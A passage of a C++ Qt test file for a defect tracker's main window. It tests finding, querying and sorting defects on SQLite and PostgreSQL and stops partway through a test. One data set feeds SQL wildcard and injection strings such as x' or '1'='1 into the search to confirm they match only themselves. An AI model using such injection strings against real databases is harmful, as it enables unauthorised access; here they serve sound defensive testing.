/*
 * Drives the defect list of the main window as a user would, by keys, clicks and dialogs, to test
 * finding, querying, sorting, exporting, printing and help. Most tests declare the seams, then a
 * temporary project, fill it with rows, open the window on it and compare the list's dataset, the
 * criteria line and the status bar with expected text. Dialogs, file choosers and the print
 * preview block their caller, so the answer or hook for one is queued before the key or action
 * that opens it. Key clicks run outside the event loop, so the action updater is called by hand
 * where a shortcut depends on an action's fresh state. SQL sent straight through the project
 * stands for another copy of the program, whose changes the window learns of when it reads again.
 */
#include "TestRegistry.h"
#include "TestServer.h"
#include "TestSupport.h"

#include "app/FindBar.h"
#include "app/ListOutput.h"
#include "app/frm_HVHelp.h"
#include "app/frm_HVQuery.h"
#include "app/frm_HalvornMain.h"
#include "data/dataset/CsvExport.h"
#include "data/dataset/Dataset.h"
#include "data/engine/Connection.h"
#include "data/engine/DatabaseError.h"
#include "data/engine/SqlEngine.h"
#include "data/project/dm_Halvorn.h"
#include "data/query/NamedQueries.h"
#include "defects/frm_HVDefect.h"
#include "ui/Action.h"
#include "ui/DBGrid.h"
#include "ui/EditBox.h"
#include "ui/FileChoosers.h"
#include "ui/Guarded.h"
#include "ui/MessageDlg.h"
#include "ui/PrintPreview.h"

#include <QCheckBox>
#include <QComboBox>
#include <QDateEdit>
#include <QDir>
#include <QFile>
#include <QHeaderView>
#include <QKeyEvent>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QPrinter>
#include <QProcess>
#include <QProgressDialog>
#include <QPushButton>
#include <QRegularExpression>
#include <QStatusBar>
#include <QTabBar>
#include <QTableWidget>
#include <QTemporaryDir>
#include <QTest>
#include <QTextBrowser>
#include <QTimer>
#include <QToolButton>

using TestSupport::EngineProject;
using TestSupport::Seams;

namespace {

// A project whose rows hold what the tools must get right: letters of both cases, accents, commas,
// quotes, line breaks, emoji, empty cells and a reference to nothing.
struct Demo
{
    // Ids as the database gave them, read back after the inserts. User 1 (Administrator) and build
    // 1 (1.2.0) are in a new project already, so the tests write those as plain 1.
    int bob = 0;
    int ann = 0;
    int build20 = 0;
    int build101 = 0;
    // Summaries are the keys, so they must stay unique in the demo rows: a second row with the
    // same text would replace the id of the first.
    QMap<QString, int> ids; // by summary
};

// Needs a new project, because the tests count on exactly eight defects. The inserts run in a
// fixed order, so two projects filled this way get the same ids, which lets the SQLite and
// PostgreSQL lists be compared by defect id.
Demo fill(const EngineProject& p)
{
    Demo d;
    // Type, code, description and active flag. Closed is inactive, to show that queries still
    // offer and find it. Some descriptions start with a small letter (low, normal, user interface)
    // so that a sort by raw character codes would give another order than one without regard to
    // case.
    const char* codes[][4] = {
        {"STAT", "NEW", "New", "Y"},           {"STAT", "OPEN", "Open", "Y"}, {"STAT", "FIXD", "Fixed", "Y"},
        {"STAT", "CLSD", "Closed", "N"},       {"SEVR", "HIGH", "High", "Y"}, {"SEVR", "LOW", "low", "Y"},
        {"PRIO", "P1", "Urgent", "Y"},         {"PRIO", "P2", "normal", "Y"}, {"MODL", "CORE", "Core", "Y"},
        {"MODL", "UI", "user interface", "Y"}, {"RESL", "DONE", "Done", "Y"}};
    for (const auto& c : codes)
        p.exec("insert into HV_CODE (HV_CODE_TYPE, HV_CODE, HV_CODE_DESC, HV_CODE_ACTIVE_FLAG) values (?, ?, "
               "?, ?)",
               {c[0], c[1], c[2], c[3]});
    // The highest id is the row just inserted, as nothing else writes to the project meanwhile.
    // The same way of reading ids back serves builds and defects below.
    const auto user = [&](const char* login, const char* name) {
        p.exec("insert into HV_USER (USER_LOGIN_NAME, USER_FULL_NAME) values (?, ?)", {login, name});
        return p.scalar("select max(HV_USER_ID) from HV_USER").toInt();
    };
    d.bob = user("bob", "Bob Builder");
    d.ann = user("ann", "ann Arbor");
    const auto build = [&](const char* number) {
        p.exec("insert into HV_BUILD (BUILD_NUMBER_TXT, BUILD_USER_ID) values (?, 1)", {number});
        return p.scalar("select max(HV_BUILD_ID) from HV_BUILD").toInt();
    };
    // The order of these two matters: the Query dialog lists builds in the order they were made,
    // 2.0 before 10.1, while the list's build column sorts them as text, 10.1 before 2.0.
    d.build20 = build("2.0");
    d.build101 = build("10.1");
    struct Row
    {
        QString summary;
        const char* status;
        const char* resolution;
        const char* severity;
        const char* priority;
        const char* module;
        int creator;
        int assigned;
        int build;
        int fixedBuild;
        const char* created;
        const char* updated;
        const char* details;
    };
    // Expected results all over the tests are worked out from these rows, so a change here reaches
    // far. Build 99 of "apple pie" names no build: its cell is empty but the defect must stay in
    // the list. A fixed build of 0 means none, and a null module, resolution or details text is
    // stored as null.
    const Row rows[] = {
        {"Crash on save", "NEW", nullptr, "HIGH", "P1", "CORE", d.bob, 1, d.build20, 0, "2026-01-10 09:00:00",
         "2026-02-01 10:00:00", "Steps: press Save"},
        {"crash on load, again", "OPEN", nullptr, "LOW", "P2", "UI", 1, 1, 1, 0, "2026-01-20 11:30:00",
         "2026-01-21 08:00:00", "a \"quoted\" detail"},
        {QStringLiteral("\u00c9clair menu misdrawn"), "NEW", nullptr, "HIGH", "P2", "UI", d.ann, d.bob, 1, 0,
         "2026-02-05 14:00:00", "2026-02-05 14:00:00", "caf\u00e9 window"},
        {"Quote \"this\", please", "FIXD", "DONE", "LOW", "P1", "CORE", d.bob, 1, d.build20, d.build101,
         "2026-02-10 16:45:00", "2026-03-01 12:00:00", ""},
        {"100% of 50_000 rows -- lost", "OPEN", nullptr, "HIGH", "P1", "CORE", 1, 1, d.build101, 0,
         "2026-03-02 07:15:00", "2026-03-03 09:00:00", "it's bad"},
        {QStringLiteral("Multi\nline summary \U0001F600"), "NEW", nullptr, "LOW", "P2", nullptr, d.ann, d.ann,
         1, 0, "2026-03-05 18:00:00", "2026-03-06 18:00:00", nullptr},
        {"zebra stripes", "CLSD", "DONE", "LOW", "P2", "UI", 1, d.bob, 1, 1, "2025-12-24 12:00:00",
         "2025-12-30 12:00:00", "old"},
        {"apple pie", "NEW", nullptr, "HIGH", "P1", "CORE", d.bob, 1, 99, 0, "2026-03-07 10:00:00",
         "2026-03-07 10:00:00", "fruit"},
    };
    // Keeps null and empty apart: a null pointer becomes a null value, while "" (the details of
    // the Quote row) is stored as an empty text.
    const auto orNull = [](const char* t) {
        return t ? QVariant(QString::fromUtf8(t)) : QVariant();
    };
    for (const Row& r : rows) {
        p.exec(
            "insert into HV_DEFECT (CREATE_USER_ID, CREATE_DATETIME, DEFECT_SUMMARY_TXT, DEFECT_DETAILS_TXT, "
            "DEFECT_STATUS_CODE, DEFECT_RESOLUTION_CODE, DEFECT_SEVERITY_CODE, DEFECT_PRIORITY_CODE, "
            "BUILD_ID, "
            "FIXED_BUILD_ID, MODULE_CODE, ASSIGNED_USER_ID, UPDATE_USER_ID, UPDATE_DATETIME) "
            "values (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)",
            {r.creator, r.created, r.summary, orNull(r.details), r.status, orNull(r.resolution), r.severity,
             r.priority, r.build, r.fixedBuild, orNull(r.module), r.assigned, 1, r.updated});
        // Read back at once, before the next insert moves the highest id on.
        d.ids.insert(r.summary, p.scalar("select max(HV_DEFECT_ID) from HV_DEFECT").toInt());
    }
    return d;
}

// Returns null when the project cannot be opened, so callers that may meet that check the result
// first. The window takes over the data module. Callers declare the project before the window, so
// the window is destroyed first, while its project still exists.
std::unique_ptr<TfrmHalvornMain> shownMain(const EngineProject& p)
{
    auto dm = p.open();
    if (!dm)
        return nullptr;
    auto w = std::make_unique<TfrmHalvornMain>(nullptr, std::move(dm));
    w->show();
    // Keys reach an active window only.
    w->activateWindow();
    // A warning and not a failed check: the check macros leave with a bare return, which a
    // function with a result cannot do. Key tests that fail later can be traced to this line in
    // the log.
    if (!QTest::qWaitForWindowActive(w.get()))
        qWarning("the main window did not become active");
    // Sets the actions' enabled state for the list just opened, so that the first shortcut a test
    // sends finds its action ready.
    ActionUpdater::updateAll();
    return w;
}

Dataset* list(const TfrmHalvornMain& w)
{
    return w.dataModule()->qryHVDefectList();
}

// The field's text as displayed, top to bottom in the list's present order, with "" for an empty
// cell. It reads rows by index and leaves the current row where it is, which the refresh test
// relies on. It covers the rows read so far, so a long list must be complete first.
QStringList column(const TfrmHalvornMain& w, const char* field)
{
    Dataset* ds = list(w);
    QStringList out;
    for (int i = 0; i < ds->recordCount(); ++i)
        out << ds->displayTextAt(i, ds->fieldByName(field));
    return out;
}

// Tells which rows are listed, not their order. The sort goes by character code, so "Crash on
// save" comes before "apple pie" and the accented summary after "zebra stripes"; an expected list
// has to be sorted by the same call before the two are compared.
QStringList sortedSummaries(const TfrmHalvornMain& w)
{
    QStringList s = column(w, "DEFECT_SUMMARY_TXT");
    s.sort();
    return s;
}

QString currentSummary(const TfrmHalvornMain& w)
{
    return list(w)->fieldByName("DEFECT_SUMMARY_TXT").asString();
}

Action* action(const TfrmHalvornMain& w, const char* name)
{
    return w.alMain->action(QString::fromLatin1(name));
}

// Parses RFC 4180 text into rows of fields.
QList<QStringList> parseCsv(const QString& text)
{
    // A row is added when its CR LF is met, so text without a final line end would lose its last
    // row; the export test checks for that ending separately. A single CR or LF counts as part of
    // the cell, in or out of quotes.
    QList<QStringList> rows;
    QStringList row;
    QString cell;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            // Two quotes inside a quoted cell stand for one, and the second is skipped. So "Quote
            // ""this"", please" in the file becomes Quote "this", please, with its comma kept in
            // the cell.
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                cell += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                cell += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            row << cell;
            cell.clear();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            row << cell;
            rows << row;
            row.clear();
            cell.clear();
            ++i;
        } else {
            cell += c;
        }
    }
    return rows;
}

// Types the text into the box as keys would, characters outside ASCII too.
void type(QLineEdit* box, const QString& text)
{
    // Goes by whole code points, since an emoji is two UTF-16 units and half of one is no
    // character. Each key event carries just text and goes straight to the box, which handles it
    // before the next is sent, so a search on every keystroke sees the text grow character by
    // character.
    for (const uint c : text.toUcs4()) {
        const QString one = QString::fromUcs4(reinterpret_cast<const char32_t*>(&c), 1);
        QKeyEvent press(QEvent::KeyPress, 0, Qt::NoModifier, one);
        QApplication::sendEvent(box, &press);
    }
}

QString pdfText(const QString& file, const QStringList& options = {})
{
    // Runs the external pdftotext, which must be on the path. The final "-" sends the text to
    // standard output, and -layout keeps words placed across the page as they are printed. Options
    // come first, such as -f 1 -l 1 for the first page alone.
    QProcess p;
    p.start(QStringLiteral("pdftotext"), QStringList(options)
                                             << QStringLiteral("-layout") << file << QStringLiteral("-"));
    // A tool that is absent, slow or fails gives its error as the text, so the caller's check
    // fails and can print the reason instead of an unexplained empty string.
    if (!p.waitForFinished(30000) || p.exitCode() != 0)
        return QStringLiteral("<pdftotext failed: %1>").arg(QString::fromLocal8Bit(p.readAllStandardError()));
    return QString::fromUtf8(p.readAllStandardOutput());
}

} // namespace

// ---- find ----

class TestFindBar : public QObject
{
    Q_OBJECT
private slots:
    // Qt Test calls a slot ending in _data first and then runs the slot it is named after once for
    // each row added there. Each run builds its own project and window, so rows cannot influence
    // one another.
    void findsByIdAndText_data();
    void findsByIdAndText();
    void wrapsAroundAndSaysNotFound();
    void numbersFindTheIdThenTheText();
    void barKeys();
};

void TestFindBar::findsByIdAndText_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("found");
    QTest::newRow("another case") << "CRASH ON LOAD"
                                  << "crash on load, again";
    QTest::newRow("without accents") << "eclair" << QStringLiteral("\u00c9clair menu misdrawn");
    QTest::newRow("accented, other case")
        << QStringLiteral("\u00e9CLAIR") << QStringLiteral("\u00c9clair menu misdrawn");
    // Several rows show Bob Builder. The search starts at the top of the list, so the first of
    // them is expected, "Crash on save", where he is the creator and not the assigned user.
    QTest::newRow("a looked-up column") << "BOB BUILDER"
                                        << "Crash on save";
    // Dates are searched as the grid shows them, month first, not as stored: 2026-02-10 16:45:00
    // is found by 02/10/2026. No other demo row has that date.
    QTest::newRow("a shown date") << "02/10/2026"
                                  << "Quote \"this\", please";
    QTest::newRow("emoji") << QStringLiteral("\U0001F600")
                           << QStringLiteral("Multi\nline summary \U0001F600");
    QTest::newRow("wildcards are plain") << "100%"
                                         << "100% of 50_000 rows -- lost";
}

void TestFindBar::findsByIdAndText()
{
    QFETCH(QString, text);
    QFETCH(QString, found);
    // Declared before the project and the window, and so destroyed after both. The other tests
    // with a window keep the same order.
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    const Demo d = fill(p);
    auto w = shownMain(p);
    QTest::keyClick(w.get(), Qt::Key_F, Qt::ControlModifier);
    QVERIFY(w->pnlFind->isVisible());
    QCOMPARE(QApplication::focusWidget(), w->txtFind);
    type(w->txtFind, text);
    QCOMPARE(currentSummary(*w), found);
    // An empty status bar means that the last keystroke found something; a failed search would
    // have left a "Not found" message here.
    QVERIFY(w->sbrMain->currentMessage().isEmpty());

    // A number finds that defect's id, not a text that holds its digits.
    const int id = d.ids.value("zebra stripes");
    // Emptied first, or the digits would be added to the earlier text and be searched as part of
    // it.
    w->txtFind->clear();
    QTest::keyClicks(w->txtFind, QString::number(id));
    QCOMPARE(currentSummary(*w), QStringLiteral("zebra stripes"));
}

void TestFindBar::wrapsAroundAndSaysNotFound()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    fill(p);
    auto w = shownMain(p);
    Dataset* ds = list(*w);
    action(*w, "actFind")->execute();
    QTest::keyClicks(w->txtFind, "crash");
    // Kept to tell a real return to the first match from a stop at another row with similar text.
    const int first = ds->recNo();
    QCOMPARE(currentSummary(*w), QStringLiteral("Crash on save"));
    QTest::keyClick(w->txtFind, Qt::Key_Return);
    QCOMPARE(currentSummary(*w), QStringLiteral("crash on load, again"));
    // On from the last match, round to the first again; and back the other way.
    QTest::keyClick(w.get(), Qt::Key_F3);
    QCOMPARE(ds->recNo(), first);
    ActionUpdater::updateAll(); // as the event loop would after the typing
    QTest::keyClick(w.get(), Qt::Key_F3, Qt::ShiftModifier);
    QCOMPARE(currentSummary(*w), QStringLiteral("crash on load, again"));

    // Not found: said in the status bar, the current row stays.
    const int before = ds->recNo();
    // The box still holds "crash", so these keys make it "crashxyz", which is what the status bar
    // names. Typing fails from the first added letter on, and the row chosen before must not move.
    QTest::keyClicks(w->txtFind, "xyz");
    QCOMPARE(ds->recNo(), before);
    QCOMPARE(w->sbrMain->currentMessage(), QStringLiteral("Not found: crashxyz"));
    QVERIFY(!w->FindText("nowhere", true, TextSearch::Direction::Backward));
    // Rows saved meanwhile are found once the list is read again.
    p.exec(
        "update HV_DEFECT set DEFECT_SUMMARY_TXT = 'crashxyz found' where DEFECT_SUMMARY_TXT = 'apple pie'");
    // The update went past the window, whose dataset still holds "apple pie" until it is read
    // again. The search after this also has to take the old "Not found" text off the status bar.
    QTest::keyClick(w.get(), Qt::Key_F5);
    QVERIFY(w->FindText("crashxyz", false, TextSearch::Direction::Forward));
    QCOMPARE(currentSummary(*w), QStringLiteral("crashxyz found"));
    QVERIFY(w->sbrMain->currentMessage().isEmpty());
    // No message box may have appeared at any point of the test. A search that fails speaks in the
    // status bar alone. Many tests end with this check to catch a dialog that nobody expected.
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

// A number goes to the defect with that id, else (and on F3 after it) to the rows whose text holds it;
// typing follows only what the whole text finds.
void TestFindBar::numbersFindTheIdThenTheText()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    // No dates or names: only the ids and the summaries hold digits.
    for (int id = 1; id <= 12; ++id)
        p.exec("insert into HV_DEFECT (HV_DEFECT_ID, DEFECT_SUMMARY_TXT) values (?, ?)",
               {id, id == 5   ? "Crash after 12 retries"
                    : id == 7 ? "Error 404 on save"
                              : "plain"});
    auto w = shownMain(p);
    Dataset* ds = list(*w);
    auto* box = w->findChild<QLineEdit*>(QStringLiteral("txtFind"));
    const auto id = [&] {
        return ds->fieldByName("HV_DEFECT_ID").asString().toInt();
    };
    // Opening the bar and emptying the box starts a new search, so the text of the previous one
    // has no effect. Keys go in one by one: for 404, "4" stops at id 4, "40" has no such id and
    // goes to the text of defect 7, and "404" stays there.
    const auto find = [&](const QString& text) {
        action(*w, "actFind")->execute();
        box->clear();
        QTest::keyClicks(box, text);
    };
    find("12");
    QCOMPARE(id(), 12);
    // The updater enables Find Next for the new text; without it F3 might reach an action still in
    // its old state.
    ActionUpdater::updateAll();
    QTest::keyClick(w.get(), Qt::Key_F3); // on from the id: the rows that show it
    QCOMPARE(id(), 5);
    QTest::keyClick(w.get(), Qt::Key_F3);
    QCOMPARE(id(), 12); // its own id column shows it too
    find("404");        // no defect 404: its text
    QCOMPARE(id(), 7);

    // Digit by digit: each step goes to what the whole text finds, or back to where the typing began.
    ds->setRecNo(3);
    action(*w, "actFind")->execute();
    box->clear();
    QTest::keyClick(box, Qt::Key_1);
    QCOMPARE(id(), 1);
    QTest::keyClick(box, Qt::Key_2);
    QCOMPARE(id(), 12);
    QTest::keyClick(box, Qt::Key_3);
    QCOMPARE(id(), 3);
    QCOMPARE(w->sbrMain->currentMessage(), QStringLiteral("Not found: 123"));
    box->clear();
    // The first 9 goes to defect 9; from the second on nothing matches, so the row falls back to
    // where it was before typing, defect 3. Only the final state is compared.
    QTest::keyClicks(box, "999999");
    QCOMPARE(id(), 3);
    QCOMPARE(w->sbrMain->currentMessage(), QStringLiteral("Not found: 999999"));
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

void TestFindBar::barKeys()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    fill(p);
    auto w = shownMain(p);
    QVERIFY(!w->pnlFind->isVisible());
    // Find Next depends on text in the find box. After "apple" is typed, the updater has to run
    // before the bar's button, which follows the action, shows the change.
    QVERIFY(!action(*w, "actFindNext")->isEnabled()); // nothing to find yet
    QTest::keyClick(w.get(), Qt::Key_F, Qt::ControlModifier);
    QTest::keyClicks(w->txtFind, "apple");
    ActionUpdater::updateAll();
    QVERIFY(w->btnFindNext->isEnabled());
    QCOMPARE(w->btnFindNext->text(), QStringLiteral("Next")); // the bar's short caption, kept
    // Esc closes the bar and gives the list the focus; it does not close the window.
    QTest::keyClick(w->txtFind, Qt::Key_Escape);
    QVERIFY(!w->pnlFind->isVisible());
    QVERIFY(w->isVisible());
    QCOMPARE(QApplication::focusWidget(), w->dbgDefects);
    // Enter in the find box finds; it does not open the defect (the strict modal seam would fail).
    QTest::keyClick(w.get(), Qt::Key_F, Qt::ControlModifier);
    QTest::keyClick(w->txtFind, Qt::Key_Return);
    QCOMPARE(ModalHooks::pending(), 0);
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

// ---- query and order ----

class TestListQuery : public QObject
{
    Q_OBJECT
private slots:
    // The engine rows let the same test body run on every engine the helper lists, so the two
    // kinds of database are held to the same results and the same wording.
    void everyConditionWithInQueue_data();
    void everyConditionWithInQueue();
    void hostileTextMatchesOnlyItself_data();
    void hostileTextMatchesOnlyItself();
    void textMatchesAsFindBarFinds_data();
    void textMatchesAsFindBarFinds();
    void sortsAlikeOnBothEngines();
    void namedQuerySharedBetweenCopies();
    void dropDownStaysTrue();
    void queryDialog();
    void dialogListsReadInOrder();
    void reversedRangeRefused();
    void dialogControlsComposeEveryCondition();
    void savedFormRoundTrips();
    void projectWithoutNamedQueries();
    void refusedQueryLeavesTheListAsItWas();
};

void TestListQuery::everyConditionWithInQueue_data()
{
    QTest::addColumn<QString>("engine");
    for (const QString& e : EngineProject::engines())
        EngineProject::newRow(e);
}

void TestListQuery::everyConditionWithInQueue()
{
    FETCH_ENGINE();
    Seams seams;
    EngineProject p(engine);
    const Demo d = fill(p);
    auto w = shownMain(p);
    QVERIFY(w);
    // Taken before a query is applied, on the first tab, and compared at the end to show that
    // Clear restores exactly this statement and leaves no trace of a query.
    const QString designedAll = list(*w)->sql();

    // One step of the table: how to fill an empty query, which summaries it must leave and how the
    // criteria line must put it in words. The setter is a std::function because one of them
    // captures the demo's ids.
    struct Case
    {
        const char* tag;
        std::function<void(TclsDefectQuery&)> set;
        QStringList expected;
        QString criteria;
    };
    const QList<Case> cases = {
        {"codes, inactive too",
         [](TclsDefectQuery& q) {
             // Codes match whatever their case: "new" finds the four NEW defects. CLSD adds "zebra
             // stripes" although that code is inactive. The criteria line gives descriptions, not
             // codes.
             q.Statuses = {"new", "CLSD"};
         },
         {"Crash on save", QStringLiteral("Multi\nline summary \U0001F600"), "apple pie", "zebra stripes",
          QStringLiteral("\u00c9clair menu misdrawn")},
         "Status is New or Closed"},
        {"severity, priority, module, resolution",
         [](TclsDefectQuery& q) {
             // Different conditions narrow one another. LOW alone leaves four rows, and of these
             // P1 leaves just the Quote row, which has the module and resolution asked for too.
             q.Severities = {"LOW"};
             q.Priorities = {"P1"};
             q.Modules = {"CORE"};
             q.Resolutions = {"DONE"};
         },
         {"Quote \"this\", please"},
         "Severity is low; Priority is Urgent; Resolution is Done; Module is Core"},
        {"people and builds",
         [&](TclsDefectQuery& q) {
             // Values within one condition are alternatives, conditions together are not. Bob
             // created three defects, two of them found in build 2.0 (Crash and Quote), and of
             // those only Quote was fixed in 10.1.
             q.AssignedUsers = {1, d.bob};
             q.CreateUsers = {d.bob};
             q.FoundInBuilds = {d.build20};
             q.FixedInBuilds = {d.build101};
         },
         {"Quote \"this\", please"},
         "assigned to Administrator or Bob Builder; found by Bob Builder; found in build 2.0; fixed in build "
         "10.1"},
        {"text in summary or details",
         [](TclsDefectQuery& q) { q.Text = "QUOTED"; },
         {"crash on load, again"},
         "summary or details contain \"QUOTED\""},
        {"date ranges, whole days",
         [](TclsDefectQuery& q) {
             // An end date counts to the end of its day. The accented row was updated on 02/05 at
             // 14:00 and still passes "on or before 02/05"; comparing with midnight would drop it.
             // The Quote row, created on 02/10 at 16:45, is inside the created range but goes out
             // because it was updated in March.
             q.CreatedFrom = QDate(2026, 1, 20);
             q.CreatedTo = QDate(2026, 2, 10);
             q.UpdatedTo = QDate(2026, 2, 5);
         },
         {"crash on load, again", QStringLiteral("\u00c9clair menu misdrawn")},
         "created from 01/20/2026 to 02/10/2026; updated on or before 02/05/2026"},
    };
    for (const Case& c : cases) {
        TclsDefectQuery q;
        c.set(q);
        w->ApplyQuery(q);
        QStringList expected = c.expected;
        expected.sort();
        // The tag is printed on failure, since the cases of this loop share one data row and would
        // look alike in the log.
        QVERIFY2(sortedSummaries(*w) == expected, c.tag);
        QCOMPARE(w->lblCriteria->text(), QStringLiteral("Criteria: ") + c.criteria);
        // Values never enter the text.
        const QString where = list(*w)->sql().section(QStringLiteral(" from HV_DEFECT d"), 1);
        for (const char* value : {"new", "CLSD", "QUOTED", "2026", "LOW"})
            QVERIFY2(!where.contains(QLatin1String(value)) && where.contains(":Q_"), qPrintable(where));
    }

    // All of them together, sorted, under In Queue: the tab's two conditions and the query's.
    TclsDefectQuery q;
    q.Statuses = {"NEW", "OPEN"};
    q.Severities = {"HIGH", "LOW"};
    q.Priorities = {"P1", "P2"};
    q.AssignedUsers = {1};
    q.CreatedFrom = QDate(2026, 1, 1);
    q.Text = "a";
    // The order shows that descriptions sort without regard to case. Descending, Urgent comes
    // before normal; by character code the capital U would sort below the small n and put "crash
    // on load, again" first. The three Urgent rows tie, and the defect id settles them.
    q.SortKeys = {{"PRIORITY_DESC", true}, {"HV_DEFECT_ID", false}};
    w->ApplyQuery(q);
    w->tabsMain->setCurrentIndex(1);
    QCOMPARE(column(*w, "DEFECT_SUMMARY_TXT"), (QStringList{"Crash on save", "100% of 50_000 rows -- lost",
                                                            "apple pie", "crash on load, again"}));
    QCOMPARE(w->lblCriteria->text(),
             QStringLiteral(
                 "Criteria: Status is New or Open; Severity is High or low; Priority is Urgent or normal; "
                 "assigned to Administrator; summary or details contain \"a\"; created on or after "
                 "01/01/2026; sorted by Priority descending, then Defect ID"));
    // Clear returns to the designed list, with its own words and SQL.
    w->tabsMain->setCurrentIndex(0);
    // Back on the first tab, where the original statement was taken, the Clear action has to be
    // enabled by the updater before its shortcut is sent. The second update lets the action go
    // disabled again, which the last check reads.
    ActionUpdater::updateAll();
    QTest::keyClick(w.get(), Qt::Key_L, Qt::ControlModifier | Qt::ShiftModifier);
    ActionUpdater::updateAll();
    QCOMPARE(list(*w)->sql(), designedAll);
    QCOMPARE(w->lblCriteria->text(), QStringLiteral("Criteria: N/A"));
    QCOMPARE(list(*w)->recordCount(), 8);
    QVERIFY(!action(*w, "actQueryClear")->isEnabled());
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

// An empty match means that no row may be listed. The texts hold characters with a meaning in SQL
// or in LIKE patterns, and each must be found as itself.
void TestListQuery::hostileTextMatchesOnlyItself_data()
{
    QTest::addColumn<QString>("engine");
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("match");
    for (const QString& e : EngineProject::engines()) {
        // As a wildcard this would list all eight rows; as plain text it is in one summary.
        EngineProject::newRow(e, "percent") << "%"
                                            << "100% of 50_000 rows -- lost";
        EngineProject::newRow(e, "underscore") << "0_0"
                                               << "100% of 50_000 rows -- lost";
        EngineProject::newRow(e, "comment") << "-- lost"
                                            << "100% of 50_000 rows -- lost";
        // Found in the details ("it's bad"), while the comparison is by summary, so the expected
        // text itself does not hold the searched one.
        EngineProject::newRow(e, "quote") << "it's"
                                          << "100% of 50_000 rows -- lost";
        EngineProject::newRow(e, "double quote") << "\"this\""
                                                 << "Quote \"this\", please";
        EngineProject::newRow(e, "backslash") << "\\"
                                              << "";
        // If this became part of the statement, its condition would hold for every row. As a plain
        // text no defect contains it.
        EngineProject::newRow(e, "injection") << "x' or '1'='1"
                                              << "";
    }
}

void TestListQuery::hostileTextMatchesOnlyItself()
{
    FETCH_ENGINE();
    QFETCH(QString, text);
    QFETCH(QString, match);
    Seams seams;
    EngineProject p(engine);
    fill(p);
    auto w = shownMain(p);
    QVERIFY(w);
    TclsDefectQuery q;
    q.Text = text;
    w->ApplyQuery(q);
    QCOMPARE(sortedSummaries(*w), match.isEmpty() ? QStringList() : QStringList{match});
    // Counted straight from the database, to show that the search text changed no data.
    QCOMPARE(p.scalar("select count(*) from HV_DEFECT").toInt(), 8);
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

void TestListQuery::textMatchesAsFindBarFinds_data()
{
    QTest::addColumn<QString>("engine");
    for (const QString& e : EngineProject::engines())
        EngineProject::newRow(e);
}

// The query's text condition and the find bar fold alike: case and accents for any script, compatibility
// forms, emoji.
void TestListQuery::textMatchesAsFindBarFinds()
{
    FETCH_ENGINE();
    Seams seams;
    EngineProject p(engine);
    // The cases below refer to these by position, so new summaries belong at the end. Defects are
    // stored with nothing but a summary, because the find bar also looks at other columns and the
    // query's text condition only at summary and details.
    const QStringList summaries = {
        QStringLiteral("Cr\u00e8me br\u00fbl\u00e9e"),
        QStringLiteral("\u039f\u0394\u039f\u03a3 \u039a\u039b\u0395\u0399\u03a3\u03a4\u039f\u03a3"),
        QStringLiteral("\u041f\u0440\u0438\u0432\u0435\u0442, \u043c\u0438\u0440"),
        QStringLiteral("\ufb01le \uff21\uff22\uff23"),
        QStringLiteral("\u13e3\u13b3\u13a9 syllabary"),
        QStringLiteral("smile \U0001F600 and \u2764\ufe0f"),
        QStringLiteral("na\u00efve \u0130stanbul"),
        QStringLiteral("\uff76\uff80\uff76\uff85 half-width"),
        QStringLiteral("Stra\u00dfe"),
        QStringLiteral("plain ascii"),
    };
    for (const QString& s : summaries)
        p.exec("insert into HV_DEFECT (DEFECT_SUMMARY_TXT) values (?)", {s});
    auto w = shownMain(p);
    QVERIFY(w);
    auto* box = w->findChild<QLineEdit*>(QStringLiteral("txtFind"));
    QVERIFY(box);
    // The rows that the find bar stops at, going round once with F3.
    const auto foundByFindBar = [&](const QString& text) {
        // Types the text and then walks the matches with F3 until the first one comes round again.
        // If the walk never returned there, it would stop after eleven entries, one more than
        // there are rows, and the comparison would fail instead of the test hanging.
        action(*w, "actFind")->execute();
        box->clear();
        type(box, text);
        QStringList found;
        if (w->sbrMain->currentMessage().startsWith(QStringLiteral("Not found")))
            return found;
        const int first = list(*w)->recNo();
        do {
            found << currentSummary(*w);
            QTest::keyClick(w.get(), Qt::Key_F3);
        } while (list(*w)->recNo() != first && found.size() <= summaries.size());
        found.sort();
        return found;
    };
    // The rows are positions in the summaries. "e" must give the same five rows both ways, and "%"
    // none, since no summary has a percent sign. A case fails if either search is stricter or
    // looser than the other.
    const struct
    {
        QString text;
        QList<int> rows;
    } cases[] = {
        {QStringLiteral("cr\u00e8me"), {0}},
        {QStringLiteral("CR\u00c8ME"), {0}},
        {QStringLiteral("creme BRULEE"), {0}},
        {QStringLiteral("\u03bf\u03b4\u03bf\u03c2"), {1}}, // typed with the final sigma
        {QStringLiteral("\u03ba\u03bb\u03b5\u03af\u03c3\u03c4\u03bf\u03c3"), {1}}, // with an accent
        {QStringLiteral("\u041c\u0418\u0420"), {2}},
        {QStringLiteral("FILE abc"), {3}},
        {QStringLiteral("\uabb3\uab83\uab79"), {4}}, // Cherokee's small letters fold to its capitals
        {QStringLiteral("\U0001F600"), {5}},
        {QStringLiteral("\u2764"), {5}},
        {QStringLiteral("NAIVE istanbul"), {6}},
        {QStringLiteral("\u30ab\u30bf\u30ab\u30ca"), {7}},
        {QStringLiteral("STRA\u1e9eE"), {8}},
        {QStringLiteral("e"), {0, 3, 5, 6, 8}},
        {QStringLiteral("%"), {}},
    };
    for (const auto& c : cases) {
        QStringList expected;
        for (const int row : c.rows)
            expected << summaries[row];
        expected.sort();
        TclsDefectQuery q;
        q.Text = c.text;
        w->ApplyQuery(q);
